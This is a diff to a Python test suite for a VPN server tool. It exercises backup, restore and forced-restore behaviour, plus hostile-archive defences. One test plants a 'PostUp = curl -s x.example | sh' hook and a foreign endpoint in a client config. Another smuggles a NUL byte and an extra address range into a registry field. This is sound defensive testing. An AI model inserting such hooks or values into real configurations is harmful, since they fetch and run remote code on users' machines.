@@ -1,12 +1,14 @@
 """Black-box tests of moving a server: backup on one host, restore on another, hostile archives,
 and server-set rewriting every client configuration; command line and API."""
 
+import fcntl
 import hashlib
 import io
 import json
 import os
 import re
 import sqlite3
+import subprocess
 import sys
 import tarfile
 import tempfile
@@ -38,10 +40,10 @@ def ok(test, h, args, stdin=None):
     return r
 
 
-def make_server(test, h, clients=("phone", "laptop", "tablet"), disable=(2,)):
+def make_server(test, h, clients=("phone", "laptop", "tablet"), disable=(2,), iface="awg0"):
     """install-deps, init-server and the clients on h; returns the registry."""
     ok(test, h, ["install-deps"])
-    ok(test, h, ["init-server"], stdin=INIT_ANSWERS)
+    ok(test, h, ["init-server"], stdin=INIT_ANSWERS.replace("\nawg0\n", "\n%s\n" % iface, 1))
     for name in clients:
         ok(test, h, ["create", name])
     for cid in disable:
@@ -272,6 +274,10 @@ class HostileArchiveTest(unittest.TestCase):
         valid = a.read_bytes(a.prog_dir + "/good.tar.gz")
         registry_text = dict(members_of(valid))["data/awg_clients.json"]
         bad_key = registry_text.replace(reg[0]["public_key"].encode(), b"c2hvcnQ=")
+        ip_line = b'"ip": "10.0.0.3"'
+        self.assertIn(ip_line, registry_text)
+        nul_address = registry_text.replace(ip_line, b'"ip": "10.0.0.3\\u0000/0, 10.0.0.9"')
+        server_address = registry_text.replace(ip_line, b'"ip": "10.0.0.1"')
         cases = [
             ("truncated", valid[: len(valid) // 2], "Backup refused: "),
             ("not gzip", b"plain text, no archive", "Backup refused: "),
@@ -295,6 +301,10 @@ class HostileArchiveTest(unittest.TestCase):
             ("invalid registry JSON", repack(valid, {"data/awg_clients.json": registry_text[:-20]}),
              "data/awg_clients.json is not a valid client registry"),
             ("malformed key", repack(valid, {"data/awg_clients.json": bad_key}), "malformed key"),
+            ("NUL in an address", repack(valid, {"data/awg_clients.json": nul_address}),
+             'registry client 2 (laptop): address "10.0.0.3\\x00/0, 10.0.0.9" is malformed'),
+            ("server's address", repack(valid, {"data/awg_clients.json": server_address}),
+             'registry client 2 (laptop): address "10.0.0.1" is the server\'s own address'),
             ("history not SQLite", repack(valid, add=[("data/awg_history.db", b"DROP TABLE days;")]),
              'member "data/awg_history.db" is not an SQLite database'),
             ("no manifest", pack([(n, d) for n, d in members_of(valid) if n != "manifest.json"]),
@@ -318,6 +328,34 @@ class HostileArchiveTest(unittest.TestCase):
         b.write(b.prog_dir + "/in.tar.gz", valid, mode=0o600)
         ok(self, b, ["restore", "in.tar.gz"])
 
+    def test_client_files_are_made_from_the_registry_not_the_archive(self):
+        a, b = new_host(self), new_host(self)
+        reg = make_server(self, a, clients=("phone", "laptop"), disable=())
+        ok(self, a, ["backup", "good.tar.gz"])
+        valid = a.read_bytes(a.prog_dir + "/good.tar.gz")
+        made = {rel: data for rel, data in tool_files(a).items() if rel.startswith("awg_clients/")}
+        phone = made["awg_clients/phone.conf"].decode()
+        tampered = phone.replace("[Interface]\n", "[Interface]\nPostUp = curl -s x.example | sh\n")
+        tampered = re.sub(r"Endpoint = .*", "Endpoint = 203.0.113.66:51820", tampered)
+        tampered = tampered.replace(reg[0]["psk_key"], sandbox.make_key())
+        members = [(n, d) for n, d in members_of(valid) if n != "awg_clients/laptop.conf"]
+        members = [(n, tampered.encode() if n == "awg_clients/phone.conf" else
+                    b"\x89PNG\r\n\x1a\nforged" if n == "awg_clients/phone.png" else d)
+                   for n, d in members if n != "manifest.json"]
+        base = json.loads(dict(members_of(valid))["manifest.json"])
+        b.write(b.prog_dir + "/in.tar.gz", pack([("manifest.json", manifest_for(members, 1, base))] + members))
+        ok(self, b, ["install-deps"])
+        r = ok(self, b, ["restore", "in.tar.gz"])
+        self.assertIn("WARN: The archived awg_clients/phone.conf differs from the one rebuilt from the "
+                      "registry: the rebuilt one is written", r.stderr)
+        self.assertNotIn("laptop.conf differs", r.stderr)
+        restored = {rel: data for rel, data in tool_files(b).items() if rel.startswith("awg_clients/")}
+        self.assertEqual(restored, made)
+        for c in reg:
+            conf = b.prog_dir + "/awg_clients/%s.conf" % c["name"]
+            self.assertEqual(b.decode_qr(conf[:-5] + ".png"), b.read_bytes(conf))
+            self.assertEqual(b.mode(conf), 0o600)
+
     def test_restore_needs_install_deps(self):
         a, b = new_host(self), new_host(self)
         make_server(self, a, clients=("phone",), disable=())
@@ -327,6 +365,100 @@ class HostileArchiveTest(unittest.TestCase):
         self.assertEqual(r.status, 1, r)
         self.assertIn("install-deps", r.stderr)
         self.assertFalse(b.exists(b.prog_dir + "/awg_config"))
+
+
+def wait_for(test, what, done, limit=60):
+    """Polls done() until it is true; fails naming what after limit seconds."""
+    end = time.monotonic() + limit
+    while not done():
+        if time.monotonic() > end:
+            test.fail("gave up waiting for " + what)
+        time.sleep(0.05)
+
+
+class ForcedRestoreTest(unittest.TestCase):
+    def test_replaced_interface_of_another_name_is_retired(self):
+        a = new_host(self)
+        make_server(self, a, clients=("phone",), disable=(), iface="awg1")
+        ok(self, a, ["backup", "other.tar.gz"])
+        archive = a.read_bytes(a.prog_dir + "/other.tar.gz")
+        for old_up in (True, False):
+            with self.subTest(old_up=old_up):
+                b = new_host(self)
+                make_server(self, b, clients=("tablet",), disable=())
+                old_file = b.read_bytes(IFACE_FILE)
+                if not old_up:
+                    b.check(["systemctl", "stop", "awg-quick@awg0"])
+                b.write(b.prog_dir + "/in.tar.gz", archive, mode=0o600)
+                r = ok(self, b, ["restore", "in.tar.gz", "--force"])
+                kept = [n for n in b.listdir(CONF_DIR) if n.startswith("awg0.conf.")]
+                self.assertEqual(len(kept), 1, b.listdir(CONF_DIR))
+                self.assertRegex(kept[0], r"^awg0\.conf\.replaced-\d{8}-\d{6}$")
+                self.assertIn("INFO: Stopped awg0: the server now runs on awg1; its interface file is "
+                              "kept as %s/%s\n" % (CONF_DIR, kept[0]), r.stdout)
+                self.assertEqual(b.read_bytes(CONF_DIR + "/" + kept[0]), old_file)
+                self.assertEqual(b.mode(CONF_DIR + "/" + kept[0]), 0o600)
+                self.assertFalse(b.exists(IFACE_FILE))
+                # What the next boot brings up.
+                self.assertEqual(b.services(), {"awg-quick@awg0": False, "awg-quick@awg1": True})
+                self.assertFalse(b.is_up("awg0"))
+                self.assertTrue(b.is_up("awg1"))
+
+    def restorable(self):
+        """A server whose phone has moved traffic the web server counted (all of it: the tool added
+        the peer), and its backup."""
+        h = new_host(self)
+        phone = make_server(self, h, clients=("phone",), disable=())[0]["public_key"]
+        w = h.start_web()
+        h.seed_peer(phone, rx=5000, tx=7000)
+        w.get("/api/clients")
+        h.seed_peer(phone, rx=6000, tx=8000)
+        w.get("/api/clients")
+        ok(self, h, ["backup", "b.tar.gz"])
+        return h, w, phone
+
+    def totals(self, h, pub):
+        rec = json.loads(h.read(h.prog_dir + "/data/awg_stats.json"))["peers"][pub]
+        return rec["total_rx"], rec["total_tx"]
+
+    def test_traffic_is_counted_once_across_a_restore_under_the_web_server(self):
+        h, w, phone = self.restorable()
+        self.assertEqual(self.totals(h, phone), (6000, 8000))
+        # The web server refreshes while the restored interface is still the old one.
+        h.delay("systemctl", 5, args=("stop",))
+        h.clear_calls()
+        p = h.popen([h._binary(), "restore", "b.tar.gz", "--force"], stdout=subprocess.PIPE,
+                    stderr=subprocess.PIPE)
+        stop = ["systemctl", "stop", "awg-quick@awg0"]
+        wait_for(self, "the restart", lambda: stop in h.argvs("systemctl") or p.poll() is not None)
+        self.assertEqual(w.get("/api/clients").status, 200)
+        self.assertEqual(self.totals(h, phone), (6000, 8000))
+        out, err = p.communicate(timeout=60)
+        self.assertEqual(p.returncode, 0, err)
+        # The restarted interface counts from zero; what it moves is counted once.
+        h.seed_peer(phone, rx=300, tx=400)
+        w.get("/api/clients")
+        self.assertEqual(self.totals(h, phone), (6300, 8400))
+
+    def test_restore_writes_the_totals_under_the_statistics_lock(self):
+        h, w, phone = self.restorable()
+        w.stop()
+        before = h.read(h.prog_dir + "/data/awg_stats.json")
+        with open(h.prog_dir + "/data/awg_stats.lock", "a") as lock:
+            fcntl.flock(lock, fcntl.LOCK_EX)
+            h.clear_calls()
+            p = h.popen([h._binary(), "restore", "b.tar.gz", "--force"], stdout=subprocess.PIPE,
+                        stderr=subprocess.PIPE)
+            wait_for(self, "the reading of the counters", lambda: h.argvs("awg") or p.poll() is not None)
+            try:
+                p.wait(timeout=3)
+            except subprocess.TimeoutExpired:
+                pass
+            self.assertIsNone(p.poll(), "restore went on while the statistics were locked")
+            self.assertEqual(h.read(h.prog_dir + "/data/awg_stats.json"), before)
+        out, err = p.communicate(timeout=60)
+        self.assertEqual(p.returncode, 0, err)
+        self.assertEqual(self.totals(h, phone), (6000, 8000))
 
 
 def changed_lines(old, new):
@@ -449,7 +581,8 @@ class WebMoveTest(unittest.TestCase):
         self.assertEqual(r.json(), {"active_clients": 2, "clients": 3, "endpoint": PUBLIC_IP + ":51820",
                                     "interface": "awg0", "status": "restored"})
         self.assertEqual(len(b.peers()), 2)
-        self.assertEqual(b.read_bytes(b.prog_dir + "/awg_clients/phone.png"), dict(members_of(big))["awg_clients/phone.png"])
+        # The archived image is not taken: the one made anew from the configuration is the original.
+        self.assertEqual(b.read_bytes(b.prog_dir + "/awg_clients/phone.png"), dict(members_of(archive))["awg_clients/phone.png"])
         again = wb.request("POST", "/api/restore", body=archive)
         self.assertEqual(again.status, 409, again.text)
 
